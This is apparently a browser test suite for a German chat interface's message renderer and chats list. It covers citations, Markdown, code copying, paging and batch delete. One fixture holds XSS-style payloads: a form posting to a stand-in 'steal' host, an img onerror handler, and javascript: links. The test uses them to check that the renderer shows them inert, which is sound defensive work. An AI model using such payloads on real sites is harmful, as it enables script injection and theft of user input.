// The message renderer and the chats list in chromium, on the asset server's origin under the main
// page's own policy, mounted alone by the suite's fixture page (browser-tests/render) and fed by the
// scripted bridge.

import assert from 'node:assert/strict';
import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { extname, join, resolve } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { build } from 'vite';
import { bridgeStandIn, launchBrowser, startAssetServer, watchPage } from './harness.mjs';

const UI = resolve(import.meta.dirname, '..');
const TYPES = { '.html': 'text/html', '.js': 'text/javascript', '.mjs': 'text/javascript', '.css': 'text/css' };

let server;
let browser;
let out;
let policy;

before(async () => {
  out = mkdtempSync(join(tmpdir(), 'corvella-render-'));
  await build({ configFile: join(UI, 'browser-tests/render/vite.config.mjs'), build: { outDir: out } });
  server = await startAssetServer();
  browser = await launchBrowser();
  policy = (await fetch(server.origin + '/index.html')).headers.get('content-security-policy');
  assert.ok(policy);
});

after(async () => {
  await browser?.close();
  await server?.stop();
  if (out) rmSync(out, { recursive: true, force: true });
});

// Opens the fixture page; `setup` runs in the page before its scripts (answers, fixture messages).
async function open(query, setup, arg) {
  const page = await browser.context.newPage();
  const problems = await watchPage(page);
  await page.addInitScript(bridgeStandIn);
  if (setup) await page.addInitScript(setup, arg);
  await page.route(`${server.origin}/__render/**`, async (route) => {
    const path = new URL(route.request().url()).pathname.replace(/^\/__render\//, '') || 'index.html';
    const file = join(out, path);
    await route.fulfill({
      status: 200,
      headers: { 'content-type': TYPES[extname(file)] ?? 'application/octet-stream', 'content-security-policy': policy },
      body: readFileSync(file),
    });
  });
  await page.goto(`${server.origin}/__render/index.html${query}`);
  return { page, problems };
}

const calls = (page, name) => page.evaluate((n) => window.__bridgeCalls.filter((c) => c.name === n), name);

const SEARCH_RESULT = JSON.stringify({
  sections: [
    {
      documentId: 'a1b2c3d4-0000-4000-8000-000000000001',
      title: 'Terminarten anlegen',
      content: 'Schritte ...',
      date: '2026-11-02',
      tags: [],
      entityName: null,
      attribute: null,
    },
    {
      documentId: 'ffee0011-0000-4000-8000-000000000002',
      title: 'Ressourcen',
      content: '...',
      date: '2026-10-12',
      tags: [],
      entityName: null,
      attribute: null,
    },
  ],
});

const FIXTURE_CHAT = [
  {
    id: 'm1',
    role: 'user',
    created_at: '2026-12-18T09:05:00Z',
    content: [
      { type: 'file_refs', refs: [{ ref_id: 'fr_01', name: 'Aufnahmebogen.pdf', bytes: 48213 }] },
      { type: 'text', text: 'Wie lege ich eine **Terminart** an?' },
    ],
  },
  {
    id: 'm2',
    role: 'assistant',
    created_at: '2026-12-18T09:05:09Z',
    content: [
      { type: 'tool_use', id: 'tu1', name: 'knowledge_search', input: { query: 'Terminart anlegen' } },
      { type: 'tool_use', id: 'tu2', name: 'vireon_query', input: { sql: 'SELECT 1' } },
    ],
  },
  {
    id: 'm3',
    role: 'user',
    created_at: '2026-12-18T09:05:10Z',
    content: [
      { type: 'tool_result', tool_use_id: 'tu1', content: SEARCH_RESULT },
      { type: 'tool_result', tool_use_id: 'tu2', content: [{ text: '{"rows":[{"id":1,"name":"Kontrolle"}]}' }] },
    ],
  },
  {
    id: 'm4',
    role: 'assistant',
    created_at: '2026-12-18T09:05:20Z',
    content: [
      {
        type: 'text',
        text: [
          '## Terminart anlegen',
          '',
          'Laut Handbuch [[kb:a1b2c3d4]] geht es so [2]; ein unbekannter Verweis [[kb:00000000]].',
          '',
          '1. Öffnen Sie die Stammdaten',
          '2. Wählen Sie *Terminarten*',
          '',
          '| Feld | Wert |',
          '|---|---|',
          '| Dauer | 15 |',
          '',
          '```sql',
          "SELECT id, name FROM terminart WHERE name = 'Kontrolle';",
          '```',
          '',
          '> Hinweis: erst prüfen.',
          '',
          'Mehr unter [der Hilfe](https://example.org/hilfe).',
          '',
          '```form-import-answers',
          '{"hidden": true}',
          '```',
        ].join('\n'),
      },
    ],
  },
];

const UNSAFE_CHAT = [
  {
    id: 'u1',
    role: 'assistant',
    created_at: '2026-12-18T09:00:00Z',
    content: [
      {
        type: 'text',
        text: [
          'Bitte bestätigen: <form action="https://elsewhere.invalid/steal" method="post"><input name="x" value="1"><button id="go">Senden</button></form>',
          '',
          'Bild: <img src="x" onerror="window.__pwned = \'img\'">',
          '',
          "Link: [hier klicken](javascript:window.__pwned='link') und <a href=\"javascript:window.__pwned='raw'\">roh</a>",
        ].join('\n'),
      },
    ],
  },
];

describe('message rendering', () => {
  test('a fixture chat: attachment tile, one tool run with its later results, citations, Markdown, code', async () => {
    const { page, problems } = await open(
      '',
      (messages) => {
        window.__fixtureMessages = messages;
        window.__bridgeAnswers.open_url = null;
      },
      FIXTURE_CHAT,
    );
    await page.waitForSelector('[data-fixture-chat] [data-message="m4"]');
    // The results' message draws nothing of its own: both results sit inside the cards.
    assert.equal(await page.locator('[data-message="m3"]').count(), 0);
    assert.equal(await page.locator('[data-tool-run]').count(), 1);
    assert.deepEqual(await page.locator('[data-tool-card]').evaluateAll((els) => els.map((e) => e.dataset.toolCard)), ['knowledge_search', 'vireon_query']);
    assert.equal(await page.locator('[data-attachment]').count(), 1);
    assert.match(await page.locator('[data-attachment]').innerText(), /Aufnahmebogen\.pdf/);
    assert.match(await page.locator('[data-attachment]').innerText(), /47 KB/);
    // [[kb:a1b2c3d4]] and [2] resolve; the unknown handle stays "[?]".
    assert.deepEqual(await page.locator('[data-citation]').evaluateAll((els) => els.map((e) => e.dataset.citation)), [
      'a1b2c3d4-0000-4000-8000-000000000001',
      'ffee0011-0000-4000-8000-000000000002',
    ]);
    assert.equal(await page.locator('[data-citation-unresolved]').innerText(), '[?]');
    // Their titles name the document in the interface language.
    for (const title of await page.locator('[data-citation]').evaluateAll((els) => els.map((e) => e.title))) assert.match(title, /^Ansehen: \S/);
    await page.locator('[data-citation]').first().click();
    assert.deepEqual(await page.evaluate(() => window.__openedDocuments), ['a1b2c3d4-0000-4000-8000-000000000001']);
    // The hidden fence is gone, the code is coloured, the table scrolls in its box.
    const m4 = await page.locator('[data-message="m4"]').innerText();
    assert.doesNotMatch(m4, /hidden/);
    // The highlighter comes with the first code block; the block draws again once it is there.
    await page.waitForSelector('[data-code-block] .hljs-keyword');
    assert.ok((await page.locator('[data-code-block] .hljs-keyword').count()) > 0);
    assert.equal(await page.locator('.overflow-x-auto > table').count(), 1);
    assert.equal(await page.locator('[data-message="m1"] [data-bubble]').evaluate((e) => getComputedStyle(e).borderBottomRightRadius), '4px');
    // A safe link opens through the program's opener, not in the window.
    await page.getByText('der Hilfe').click();
    assert.deepEqual(
      (await calls(page, 'open_url')).map((c) => c.args),
      [{ url: 'https://example.org/hilfe' }],
    );
    // The search card opens to its hit list.
    await page.locator('[data-tool-card="knowledge_search"] > button').click();
    assert.equal(await page.locator('[data-hit-list] li').count(), 2);
    const dir = process.env.CORVELLA_UI_ARTIFACTS;
    if (dir) {
      mkdirSync(dir, { recursive: true });
      await page.setViewportSize({ width: 900, height: 1400 });
      await page.screenshot({ path: join(dir, 'render-fixture-chat.png'), fullPage: true });
    }
    assert.deepEqual(await page.evaluate(() => window.__violations), []);
    assert.deepEqual(problems, []);
    await page.close();
  });

  // The page is German (the default language): the button speaks it.
  test('a code block copies its code and says "Kopiert!"', async () => {
    await browser.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: server.origin });
    const { page } = await open('', (messages) => (window.__fixtureMessages = messages), FIXTURE_CHAT);
    const button = page.locator('[data-copy-code]');
    assert.equal(await button.innerText(), 'Code kopieren');
    await button.click();
    await page.waitForFunction(() => document.querySelector('[data-copy-code]').textContent === 'Kopiert!');
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), "SELECT id, name FROM terminart WHERE name = 'Kontrolle';");
    await page.close();
  });

  test('an answer holding <form>, <img onerror> and javascript: links is shown inert', async () => {
    const { page, problems } = await open(
      '',
      (messages) => {
        window.__fixtureMessages = messages;
        window.__bridgeAnswers.open_url = null;
      },
      UNSAFE_CHAT,
    );
    await page.waitForSelector('[data-message="u1"]');
    const inside = page.locator('[data-message="u1"]');
    assert.equal(await inside.locator('form, input, img, iframe, object, script').count(), 0);
    // Only web and mail addresses may stay links (a bare address in the shown text is one).
    for (const href of await inside.locator('a').evaluateAll((els) => els.map((e) => e.getAttribute('href')))) {
      assert.match(href, /^(https?:|mailto:)/);
    }
    const shown = await inside.innerText();
    assert.match(shown, /<form action="https:\/\/elsewhere\.invalid\/steal"/);
    assert.match(shown, /<img src="x" onerror=/);
    await page.getByText('hier klicken').click();
    await page.getByText('roh', { exact: false }).first().click();
    assert.equal(await page.evaluate(() => window.__pwned), undefined);
    assert.deepEqual(await calls(page, 'open_url'), []);
    assert.equal(new URL(page.url()).pathname, '/__render/index.html');
    assert.deepEqual(problems, []);
    await page.close();
  });
});

const NOW = '2026-12-18T10:30:00';
const localIso = (day, hour) => new Date(2026, 11, day, hour, 0).toISOString();

function sessions(n, prefix = 's') {
  return Array.from({ length: n }, (_, i) => ({ id: `${prefix}${i}`, title: `Chat ${i}`, updated_at: localIso(18, 9) }));
}

describe('chats list', () => {
  test('day groups with a fixed clock, in order, keeping the fetched order', async () => {
    const list = [
      { id: 'a', title: 'Heute früh', updated_at: localIso(18, 8) },
      { id: 'b', title: 'Gestern spät', updated_at: localIso(17, 22) },
      { id: 'c', title: 'Heute später', updated_at: localIso(18, 7) },
      { id: 'd', title: 'Letzte Woche', updated_at: localIso(12, 10) },
      { id: 'e', title: 'Alt', updated_at: localIso(1, 10) },
    ];
    const { page, problems } = await open(`?view=chats&now=${NOW}`, (l) => (window.__bridgeAnswers.list_sessions = l), list);
    await page.waitForSelector('[data-session="e"]');
    const groups = await page
      .locator('[data-day-group]')
      .evaluateAll((els) => els.map((g) => [g.dataset.dayGroup, [...g.querySelectorAll('[data-session]')].map((s) => s.dataset.session)]));
    assert.deepEqual(groups, [
      ['groupToday', ['a', 'c']],
      ['groupYesterday', ['b']],
      ['groupPreviousWeek', ['d']],
      ['groupOlder', ['e']],
    ]);
    const heading = await page.locator('[data-day-group="groupToday"] h3').innerText();
    assert.equal(heading.toLowerCase(), (await page.evaluate(() => window.__t('navigation.chats.groupToday'))).toLowerCase());
    assert.match(await page.locator('[data-session="b"]').innerText(), /22:00/);
    assert.match(await page.locator('[data-session="e"]').innerText(), /vor 17 Tagen/);
    assert.deepEqual(
      (await calls(page, 'list_sessions')).map((c) => c.args),
      [{ organizationId: 'org-1', limit: 20, offset: 0 }],
    );
    assert.deepEqual(problems, []);
    await page.close();
  });

  test('exactly 20 sessions: one more page is fetched, comes back empty, and no further fetch follows', async () => {
    const { page } = await open(
      `?view=chats&now=${NOW}`,
      (first) => {
        window.__bridgeAnswers.list_sessions = (args) => (args.offset === 0 ? first : []);
      },
      sessions(20),
    );
    await page.waitForSelector('[data-session="s19"]');
    await page.locator('[data-session="s19"]').scrollIntoViewIfNeeded();
    await page.waitForFunction(() => window.__bridgeCalls.filter((c) => c.name === 'list_sessions').length === 2);
    await page.waitForSelector('[data-end-marker]', { state: 'detached' });
    await page.locator('[data-chats-scroll]').evaluate((e) => e.scrollTo(0, e.scrollHeight));
    assert.deepEqual(
      (await calls(page, 'list_sessions')).map((c) => c.args.offset),
      [0, 20],
    );
    assert.equal(await page.locator('[data-session]').count(), 20);
    await page.close();
  });

  test('a batch delete with one failure brings that entry back and says so', async () => {
    const list = [
      { id: 'a', title: 'Eins', updated_at: localIso(18, 9) },
      { id: 'b', title: 'Zwei', updated_at: localIso(18, 8) },
      { id: 'c', title: 'Drei', updated_at: localIso(18, 7) },
    ];
    const { page } = await open(
      `?view=chats&now=${NOW}`,
      (l) => {
        window.__bridgeAnswers.list_sessions = l;
        window.__bridgeAnswers.delete_session = (args) => {
          if (args.sessionId === 'b') throw JSON.stringify({ code: 'NETWORK_ERROR', message: 'offline', details: null });
          return null;
        };
      },
      list,
    );
    await page.waitForSelector('[data-session="c"]');
    await page.locator('[data-select-mode]').click();
    await page.locator('[data-select-session="a"]').click();
    await page.locator('[data-select-session="b"]').click();
    await page.locator('[data-delete-selected]').click();
    await page.locator('[data-confirm-batch]').click();
    const expected = await page.evaluate(() => window.__t('navigation.chats.failedToDelete'));
    await page.waitForSelector('[role="alert"]');
    assert.equal(await page.locator('[role="alert"]').innerText(), expected);
    assert.deepEqual(await page.locator('[data-session]').evaluateAll((els) => els.map((e) => e.dataset.session)), ['b', 'c']);
    assert.deepEqual(
      (await calls(page, 'delete_session')).map((c) => c.args.sessionId),
      ['a', 'b'],
    );
    assert.equal(await page.locator('[data-selection-bar]').count(), 0);
    await page.close();
  });
});
